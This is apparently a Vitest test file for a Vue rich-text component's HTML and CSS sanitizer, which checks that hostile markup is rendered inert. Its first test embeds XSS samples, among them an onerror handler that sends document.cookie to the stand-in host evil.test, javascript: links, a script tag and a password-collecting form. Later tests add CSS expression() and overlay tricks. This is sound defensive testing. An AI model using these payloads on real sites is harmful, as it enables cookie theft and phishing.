import { describe, it, expect, vi, beforeEach } from 'vitest'
import { mount, type DOMWrapper } from '@vue/test-utils'
import { parseQueryText, settings } from '@/kit'
import RichText from './RichText.vue'
import { cleanStyle, sanitizeHtml } from './sanitize'

const nav = vi.hoisted(() => ({ navigateTo: vi.fn() }))
vi.mock('@/kit', async (importOriginal) => ({ ...(await importOriginal<object>()), navigateTo: nav.navigateTo }))
beforeEach(() => nav.navigateTo.mockReset().mockResolvedValue({ cancelled: false }))

const render = (content: string) => mount(RichText, { props: { content } })

describe('RichText', () => {
  it('renders a hostile document inert: no handlers, no scripts, no javascript: links', () => {
    const doc = `
      <h2 onclick="steal()">用户协议</h2>
      <img src=x onerror="fetch('https://evil.test/?c='+document.cookie)">
      <a href="javascript:alert(1)">点我</a>
      <a href=" JaVaScRiPt:alert(1)">再点</a>
      <script>window.hacked = true</script>
      <object data="https://evil.test/x.swf"></object>
      <form action="https://evil.test"><input name="pwd"></form>
      <p style="position:fixed;top:0;color:red;background:url(https://evil.test/x.png)">正文</p>`
    const wrapper = render(doc)
    const html = wrapper.html()
    expect(html).not.toMatch(/onerror|onclick|<script|<object|<form|<input|javascript:/i)
    expect(wrapper.find('img').exists()).toBe(false)
    const links = wrapper.findAll('a')
    expect(links.map((a) => a.text())).toEqual(['点我', '再点'])
    expect(links.every((a) => a.attributes('href') === undefined)).toBe(true)
    expect(wrapper.find('p').attributes('style')).toBe('color:red')
    expect(wrapper.text()).toContain('用户协议')
  })

  it.each([
    ['a tap', (el: Pick<DOMWrapper<Element>, 'trigger'>) => el.trigger('click')],
    ['Enter', (el: Pick<DOMWrapper<Element>, 'trigger'>) => el.trigger('keydown', { key: 'Enter' })],
  ])('a link opens through the web view page on %s, never by the browser itself', async (_how, act) => {
    const address = 'https://evil.test/a?x=1&y=2#z'
    const wrapper = render(`<p>见<a href="${address}" target="_top" rel="opener"><b>帮助中心</b></a></p>`)
    const link = wrapper.get('a')
    // nothing for the browser to follow, whatever is clicked or long-pressed
    expect(link.attributes()).toEqual({ 'data-link': address, role: 'link', tabindex: '0' })
    await act(wrapper.get('b'))
    expect(nav.navigateTo).toHaveBeenCalledTimes(1)
    const { url } = nav.navigateTo.mock.calls[0][0] as { url: string }
    expect(url.split('?')[0]).toBe('/pages/webview/index')
    expect(parseQueryText(url.slice(url.indexOf('?') + 1))).toEqual({ url: address })
  })

  it.each([
    ['a user name before the host', 'https://www.veloma.test@evil.test/'],
    ['another scheme', 'intent://scan/#Intent;end'],
    ['a relative address', '/pages/login/login-phone'],
  ])('a link with %s stays plain text', async (_name, href) => {
    const wrapper = render(`<a href="${href}">链接</a>`)
    expect(wrapper.get('a').attributes()).toEqual({})
    await wrapper.get('a').trigger('click')
    expect(nav.navigateTo).not.toHaveBeenCalled()
  })

  it.each([
    ['https://oss.veloma.test/a.png', true],
    ['HTTPS://oss.veloma.test/a.png', true],
    ['http://oss.veloma.test/a.png', false],
    ['data:image/png;base64,iVBORw0KGgo=', false],
    ['data:text/html;base64,PHNjcmlwdD4=', false],
    ['javascript:alert(1)', false],
    ['//evil.test/a.png', false],
    ['/relative.png', false],
  ])('keeps an image from %s: %s', (src, kept) => {
    const wrapper = render(`<p>前<img src="${src}" alt="图">后</p>`)
    expect(wrapper.find('img').exists()).toBe(kept)
    expect(wrapper.text()).toBe('前后')
  })

  it('keeps an image from the object store at its origin as set, over http too (a demo on the page\'s origin)', () => {
    const was = settings.objectStoreHost
    settings.objectStoreHost = 'http://127.0.0.1:4173'
    try {
      expect(render('<img src="http://127.0.0.1:4173/nuvel/store/image/a.png" alt="图">').find('img').exists()).toBe(true)
      expect(render('<img src="http://127.0.0.1:4174/nuvel/store/image/a.png" alt="图">').find('img').exists()).toBe(false)
    } finally {
      settings.objectStoreHost = was
    }
  })

  it('keeps the document formatting an agreement needs', () => {
    const out = sanitizeHtml('<html><head><title>t</title><style>body{display:none}</style></head><body><h1 id="top" class="x">标题</h1><ol><li><strong>第一条</strong></li></ol><table><tr><td colspan="2">表</td></tr></table></body></html>')
    expect(out).toBe('<h1>标题</h1><ol><li><strong>第一条</strong></li></ol><table><tbody><tr><td colspan="2">表</td></tr></tbody></table>')
  })

  it.each([
    ['color: #333; font-size: 14px', 'color: #333; font-size: 14px'],
    ['position: absolute; z-index: 9999; text-align: center', 'text-align: center'],
    ['background-color: expression(alert(1))', ''],
    ['font-family: "a\\"b"', ''],
    ['color', ''],
    // pulled over the text around it, or over the screen's bars
    ['margin-top: -200px; color: #333', 'color: #333'],
    ['margin: 0 -50% 0 0', ''],
    ['text-indent: -9999px', ''],
    ['letter-spacing: -2px', ''],
    ['vertical-align: -300px', ''],
    ['vertical-align: middle', 'vertical-align: middle'],
    ['margin: 0 auto; padding: 12px 16rpx', 'margin: 0 auto; padding: 12px 16rpx'],
    // boxes larger than the screen
    ['width: 100%; height: 200px', 'width: 100%; height: 200px'],
    ['width: 5000px', ''],
    ['width: 120%', ''],
    ['width: calc(100% + 400px)', ''],
    ['height: 100000px', ''],
    ['height: 300vh', ''],
    ['font-size: 900px', ''],
    ['font-size: 16pt; line-height: 1.8', 'font-size: 16pt; line-height: 1.8'],
    ['font-size: large', 'font-size: large'],
    ['line-height: 80', ''],
    ['padding: 2000rpx', ''],
    ['border: 1px solid #e5e5e5', 'border: 1px solid #e5e5e5'],
    ['border: 400px solid red', ''],
    ['border: 1px dashed rgb(0, 0, 0)', 'border: 1px dashed rgb(0, 0, 0)'],
    ['width: 9999px !important', ''],
  ])('style %j keeps %j', (input, expected) => {
    expect(cleanStyle(input)).toBe(expected)
  })

  it('keeps a size attribute of a picture or a table only within the screen', () => {
    const out = sanitizeHtml(
      '<img src="https://oss.veloma.test/a.png" width="300" height="200"><img src="https://oss.veloma.test/b.png" width="8000" height="-5">' +
        '<table width="100%"><tr><td width="250%">表</td><td height="99999">格</td></tr></table>',
    )
    expect(out).toBe(
      '<img src="https://oss.veloma.test/a.png" width="300" height="200"><img src="https://oss.veloma.test/b.png">' +
        '<table width="100%"><tbody><tr><td>表</td><td>格</td></tr></tbody></table>',
    )
  })

  it('shows nothing for empty content', () => {
    expect(render('').find('.rich-text').element.innerHTML).toBe('')
    expect(sanitizeHtml(null)).toBe('')
  })
})
